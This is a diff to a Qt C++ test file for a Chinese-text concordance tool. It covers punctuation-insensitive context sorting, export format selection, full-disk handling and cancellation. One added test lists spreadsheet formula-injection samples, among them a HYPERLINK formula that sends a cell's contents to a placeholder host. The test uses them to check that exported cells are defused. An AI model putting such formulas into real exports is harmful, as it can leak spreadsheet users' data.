@@ -3,6 +3,7 @@
 #include "concordanceorder.h"
 #include "concordancequery.h"
 #include "concordancesource.h"
+#include "scratchdisk.h"
 #include "searchrun.h"
 #include "termindexregistry.h"
 #include "varianttable.h"
@@ -65,10 +66,17 @@ private Q_SLOTS:
     void variantTermsShowThePrintedForms();
     void sortsByLeftReadBackwardsRightAndTitle_data();
     void sortsByLeftReadBackwardsRightAndTitle();
+    void contextOrderPassesOverBlanksAndPunctuation_data();
+    void contextOrderPassesOverBlanksAndPunctuation();
     void filterKeepsLinesHoldingTheTextAcrossColumns();
     void exportBytes_data();
     void exportBytes();
+    void formulaCellsAreQuoted_data();
+    void formulaCellsAreQuoted();
+    void fileNameDecidesTheFormat_data();
+    void fileNameDecidesTheFormat();
     void exportThroughATemporaryFile();
+    void exportOnAFullDiskKeepsTheOldFile();
     void readsTheSearchRecordsInResultOrder();
     void recordsComeAsTheSearchListsThem_data();
     void recordsComeAsTheSearchListsThem();
@@ -160,10 +168,11 @@ void TestConcordanceCore::sortsByLeftReadBackwardsRightAndTitle_data()
     QTest::addColumn<int>("sort");
     QTest::addColumn<std::vector<std::uint32_t>>("order");
     QTest::newRow("result order") << int(ConcordanceSort::ResultOrder) << std::vector<std::uint32_t>{0, 1, 2, 3};
-    // Read from the hit backwards: 以, 去病陽太, 服, ，草甘 (by code point: 以 U+4EE5 < 去 U+53BB < 服 U+670D < ， U+FF0C).
+    // Read from the hit backwards, punctuation passed over: 以, 去病陽太, 服, 草甘 (by code point: 以 U+4EE5 < 去 U+53BB < 服 U+670D < 草 U+8349).
     QTest::newRow("left, backwards") << int(ConcordanceSort::LeftContext) << std::vector<std::uint32_t>{1, 0, 3, 2};
-    // 桂枝三兩 < 桂枝加附子湯 < 桂枝湯，< 桂枝湯主之 (三 U+4E09 < 加 U+52A0 < 湯 U+6E6F; ， U+FF0C after 主 U+4E3B).
-    QTest::newRow("right") << int(ConcordanceSort::RightContext) << std::vector<std::uint32_t>{2, 0, 1, 3};
+    // 桂枝三兩 < 桂枝加附子湯 < 桂枝湯(，) < 桂枝湯主之 (三 U+4E09 < 加 U+52A0 < 湯 U+6E6F; the comma is passed
+    // over, so 桂枝湯 ends first).
+    QTest::newRow("right") << int(ConcordanceSort::RightContext) << std::vector<std::uint32_t>{2, 0, 3, 1};
     // 乙 U+4E59 < 甲 U+7532; equal titles keep the result order.
     QTest::newRow("title, stable") << int(ConcordanceSort::Title) << std::vector<std::uint32_t>{0, 1, 2, 3};
 }
@@ -173,6 +182,44 @@ void TestConcordanceCore::sortsByLeftReadBackwardsRightAndTitle()
     QFETCH(int, sort);
     QFETCH(std::vector<std::uint32_t>, order);
     QCOMPARE(sortedLines(sample(), ConcordanceSort(sort)), order);
+}
+
+void TestConcordanceCore::contextOrderPassesOverBlanksAndPunctuation_data()
+{
+    // Three lines of one record; each case gives their contexts (left or
+    // right of the hit 湯) and the order expected.
+    QTest::addColumn<int>("sort");
+    QTest::addColumn<QStringList>("contexts");
+    QTest::addColumn<std::vector<std::uint32_t>>("order");
+    // By the first counted character before the hit: 丁 U+4E01 < 乙 U+4E59 < 甲 U+7532, whatever blanks
+    // (U+0020, U+3000) and punctuation stand next to the hit.
+    QTest::newRow("left: leading blanks and punctuation")
+        << int(ConcordanceSort::LeftContext) << QStringList{u"甲。 "_qs, u"乙　"_qs, u"丁「，"_qs}
+        << std::vector<std::uint32_t>{2, 1, 0};
+    QTest::newRow("right: after the hit") << int(ConcordanceSort::RightContext)
+                                          << QStringList{u"」甲"_qs, u" 乙"_qs, u"：丁"_qs}
+                                          << std::vector<std::uint32_t>{2, 1, 0};
+    // Punctuation inside the context is passed over too; characters outside the BMP count.
+    QTest::newRow("right: inside and beyond the BMP")
+        << int(ConcordanceSort::RightContext) << QStringList{u"甲，乙"_qs, u"甲丙"_qs, u"𠀀"_qs}
+        << std::vector<std::uint32_t>{1, 0, 2}; // 丙 U+4E19 < 乙 U+4E59 < a surrogate pair
+    QTest::newRow("left: only punctuation sorts first") << int(ConcordanceSort::LeftContext)
+                                                        << QStringList{u"甲"_qs, u"，。"_qs, u"乙"_qs}
+                                                        << std::vector<std::uint32_t>{1, 2, 0};
+}
+
+void TestConcordanceCore::contextOrderPassesOverBlanksAndPunctuation()
+{
+    QFETCH(int, sort);
+    QFETCH(QStringList, contexts);
+    QFETCH(std::vector<std::uint32_t>, order);
+    Concordance c;
+    c.records = {{u"篇"_qs, u"p.htm"_qs, 1}};
+    for (int i = 0; i < contexts.size(); ++i) {
+        const bool left = ConcordanceSort(sort) == ConcordanceSort::LeftContext;
+        c.lines.emplace_back(0u, std::uint32_t(i), left ? contexts[i] : QString(), u"湯"_qs, left ? QString() : contexts[i]);
+    }
+    QCOMPARE(sortedLines(c, ConcordanceSort(sort)), order);
 }
 
 void TestConcordanceCore::filterKeepsLinesHoldingTheTextAcrossColumns()
@@ -189,25 +236,89 @@ void TestConcordanceCore::filterKeepsLinesHoldingTheTextAcrossColumns()
 void TestConcordanceCore::exportBytes_data()
 {
     QTest::addColumn<int>("format");
-    QTest::addColumn<bool>("header");
+    QTest::addColumn<int>("header");
     QTest::addColumn<QByteArray>("bytes");
-    QTest::newRow("tsv with header") << int(ConcordanceFormat::Tsv) << true
+    QTest::newRow("tsv with the field names") << int(ConcordanceFormat::Tsv) << int(ConcordanceHeader::FieldNames)
         << u"title\tpage\tleft\thit\tright\n甲篇\tbooks\\a.htm\t服\t桂枝\t湯，\n乙篇\tb.htm\t以\t桂枝\t湯主之\n"_qs.toUtf8();
-    QTest::newRow("csv: byte order mark, quotes, CR LF") << int(ConcordanceFormat::Csv) << false
+    QTest::newRow("tsv with the column names (no translator: as written)") << int(ConcordanceFormat::Tsv)
+        << int(ConcordanceHeader::Reader)
+        << u"Title\tPage\tBefore\tKeyword\tAfter\n甲篇\tbooks\\a.htm\t服\t桂枝\t湯，\n乙篇\tb.htm\t以\t桂枝\t湯主之\n"_qs.toUtf8();
+    QTest::newRow("csv: byte order mark, quotes, CR LF") << int(ConcordanceFormat::Csv) << int(ConcordanceHeader::None)
         << (QByteArray("\xEF\xBB\xBF") + u"甲篇,books\\a.htm,服,桂枝,湯，\r\n乙篇,b.htm,以,桂枝,湯主之\r\n"_qs.toUtf8());
 }
 
 void TestConcordanceCore::exportBytes()
 {
     QFETCH(int, format);
-    QFETCH(bool, header);
+    QFETCH(int, header);
     QFETCH(QByteArray, bytes);
-    QCOMPARE(concordanceText(sample(), {3, 1}, ConcordanceFormat(format), header), bytes);
+    QCOMPARE(concordanceText(sample(), {3, 1}, ConcordanceFormat(format), ConcordanceHeader(header)), bytes);
     Concordance awkward;
     awkward.records = {{u"a,\"b\"\tc"_qs, u"p"_qs, 1}};
     awkward.lines = {{0, 0, u"x"_qs, u"y"_qs, u"z"_qs}};
-    QCOMPARE(concordanceText(awkward, {0}, ConcordanceFormat::Csv, false), QByteArray("\xEF\xBB\xBF\"a,\"\"b\"\"\tc\",p,x,y,z\r\n"));
-    QCOMPARE(concordanceText(awkward, {0}, ConcordanceFormat::Tsv, false), QByteArray("a,\"b\" c\tp\tx\ty\tz\n"));
+    QCOMPARE(concordanceText(awkward, {0}, ConcordanceFormat::Csv, ConcordanceHeader::None),
+             QByteArray("\xEF\xBB\xBF\"a,\"\"b\"\"\tc\",p,x,y,z\r\n"));
+    QCOMPARE(concordanceText(awkward, {0}, ConcordanceFormat::Tsv, ConcordanceHeader::None),
+             QByteArray("a,\"b\" c\tp\tx\ty\tz\n"));
+}
+
+// A cell that a spreadsheet would take as a formula is given an apostrophe,
+// unless raw cells are asked for.
+void TestConcordanceCore::formulaCellsAreQuoted_data()
+{
+    QTest::addColumn<QString>("title");
+    QTest::addColumn<QByteArray>("csv");
+    QTest::addColumn<QByteArray>("tsv");
+    QTest::addColumn<QByteArray>("rawTsv");
+    const QString link = u"=HYPERLINK(\"http://x/?\"&A1,\"a\")"_qs;
+    QTest::newRow("=") << link << QByteArray("'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"a\"\")").prepend('"').append('"')
+                       << ("'" + link.toUtf8()) << link.toUtf8();
+    QTest::newRow("+") << u"+1"_qs << QByteArray("'+1") << QByteArray("'+1") << QByteArray("+1");
+    QTest::newRow("-") << u"-1+2"_qs << QByteArray("'-1+2") << QByteArray("'-1+2") << QByteArray("-1+2");
+    QTest::newRow("@") << u"@SUM(A1)"_qs << QByteArray("'@SUM(A1)") << QByteArray("'@SUM(A1)") << QByteArray("@SUM(A1)");
+    QTest::newRow("tab (a blank in TSV)") << u"\t=1"_qs << QByteArray("'\t=1") << QByteArray(" =1") << QByteArray(" =1");
+    QTest::newRow("carriage return") << u"\r=1"_qs << QByteArray("\"'\r=1\"") << QByteArray(" =1") << QByteArray(" =1");
+    QTest::newRow("inside, not first: as it is") << u"a=1"_qs << QByteArray("a=1") << QByteArray("a=1") << QByteArray("a=1");
+    QTest::newRow("full-width sign: as it is") << u"＝1"_qs << u"＝1"_qs.toUtf8() << u"＝1"_qs.toUtf8() << u"＝1"_qs.toUtf8();
+}
+
+void TestConcordanceCore::formulaCellsAreQuoted()
+{
+    QFETCH(QString, title);
+    QFETCH(QByteArray, csv);
+    QFETCH(QByteArray, tsv);
+    QFETCH(QByteArray, rawTsv);
+    Concordance c;
+    c.records = {{title, u"p"_qs, 1}};
+    c.lines = {{0, 0, u"-x"_qs, u"y"_qs, u"z"_qs}};
+    QCOMPARE(concordanceText(c, {0}, ConcordanceFormat::Csv, ConcordanceHeader::None),
+             "\xEF\xBB\xBF" + csv + ",p,'-x,y,z\r\n");
+    QCOMPARE(concordanceText(c, {0}, ConcordanceFormat::Tsv, ConcordanceHeader::None), tsv + "\tp\t'-x\ty\tz\n");
+    QCOMPARE(concordanceText(c, {0}, ConcordanceFormat::Tsv, ConcordanceHeader::None, FormulaCells::Raw),
+             rawTsv + "\tp\t-x\ty\tz\n");
+}
+
+void TestConcordanceCore::fileNameDecidesTheFormat_data()
+{
+    QTest::addColumn<QString>("path");
+    QTest::addColumn<int>("chosen");
+    QTest::addColumn<int>("format");
+    QTest::newRow("no extension: the chosen type") << u"/d/shanghan"_qs << int(ConcordanceFormat::Csv)
+                                                   << int(ConcordanceFormat::Csv);
+    QTest::newRow("another extension: the chosen type") << u"/d/shanghan.txt"_qs << int(ConcordanceFormat::Csv)
+                                                        << int(ConcordanceFormat::Csv);
+    QTest::newRow(".CSV under the TSV type") << u"/d/a.CSV"_qs << int(ConcordanceFormat::Tsv) << int(ConcordanceFormat::Csv);
+    QTest::newRow(".tsv under the CSV type") << u"/d/a.tsv"_qs << int(ConcordanceFormat::Csv) << int(ConcordanceFormat::Tsv);
+    QTest::newRow("a folder named .csv does not count") << u"/d.csv/a"_qs << int(ConcordanceFormat::Tsv)
+                                                         << int(ConcordanceFormat::Tsv);
+}
+
+void TestConcordanceCore::fileNameDecidesTheFormat()
+{
+    QFETCH(QString, path);
+    QFETCH(int, chosen);
+    QFETCH(int, format);
+    QCOMPARE(int(formatForFileName(path, ConcordanceFormat(chosen))), format);
 }
 
 void TestConcordanceCore::exportThroughATemporaryFile()
@@ -229,6 +340,26 @@ void TestConcordanceCore::exportThroughATemporaryFile()
     QVERIFY(QDir(dir.path()).mkdir(u"taken.tsv"_qs));
     QVERIFY(!writeConcordanceFile(dir.filePath(u"taken.tsv"_qs), QByteArray("x")).ok());
     QCOMPARE(QDir(dir.path()).entryList(QDir::Files), QStringList{u"lines.tsv"_qs});
+}
+
+// A full disk: the export fails and says why, the old file stays whole.
+void TestConcordanceCore::exportOnAFullDiskKeepsTheOldFile()
+{
+    ScratchDisk disk(16);
+    if (!disk.isValid())
+        QSKIP(qPrintable(disk.why()));
+    const QString path = disk.path() + u"/old.csv"_qs;
+    const QByteArray old = concordanceText(sample(), {0, 1, 2, 3}, ConcordanceFormat::Csv, ConcordanceHeader::FieldNames);
+    QVERIFY(writeConcordanceFile(path, old).ok());
+    QVERIFY(disk.fill());
+    const Status written = writeConcordanceFile(path, QByteArray(20000, 'x'));
+    QVERIFY(!written.ok());
+    QCOMPARE(written.failure().number, FailureNumber::PathAccess);
+    QVERIFY2(written.failure().description.contains(path), qPrintable(written.failure().description));
+    QFile file(path);
+    QVERIFY(file.open(QIODevice::ReadOnly));
+    QCOMPARE(file.readAll(), old);
+    QCOMPARE(QDir(disk.path()).entryList(QDir::Files | QDir::Hidden), (QStringList{u"filler"_qs, u"old.csv"_qs}));
 }
 
 void TestConcordanceCore::readsTheSearchRecordsInResultOrder()
@@ -335,6 +466,14 @@ void TestConcordanceCore::theTermIndexGivesTheSameLines()
     };
     const QStringList scanned = describe(readConcordance(location, query, 3));
     QCOMPARE(describe(readConcordance(location, query, 3, nullptr, &registry)), scanned);
+    // Abandoned (Escape in the window): either read stops with nothing.
+    SearchCancel cancel;
+    cancel.cancel();
+    const ConcordanceOutcome stopped = readConcordance(location, query, 3, nullptr, nullptr, &cancel);
+    QCOMPARE(stopped.end, ConcordanceEnd::Cancelled);
+    QVERIFY(stopped.concordance.lines.empty());
+    if (scanned.size() > 2) // records to read through the index as well
+        QCOMPARE(readConcordance(location, query, 3, nullptr, &registry, &cancel).end, ConcordanceEnd::Cancelled);
 }
 
 void TestConcordanceCore::noQueryNoLinesAndFailure_data()
@@ -398,8 +537,7 @@ void TestConcordanceCore::capStreamAndCancel()
 
     std::atomic<bool> cancel{true};
     const ConcordanceOutcome abandoned = readConcordance(location, u"發熱"_qs, 3, nullptr, nullptr, &cancel);
-    QCOMPARE(abandoned.end, ConcordanceEnd::Failed);
-    QVERIFY(isInterrupted(abandoned.failure));
+    QCOMPARE(abandoned.end, ConcordanceEnd::Cancelled);
 }
 
 QTEST_GUILESS_MAIN(TestConcordanceCore)
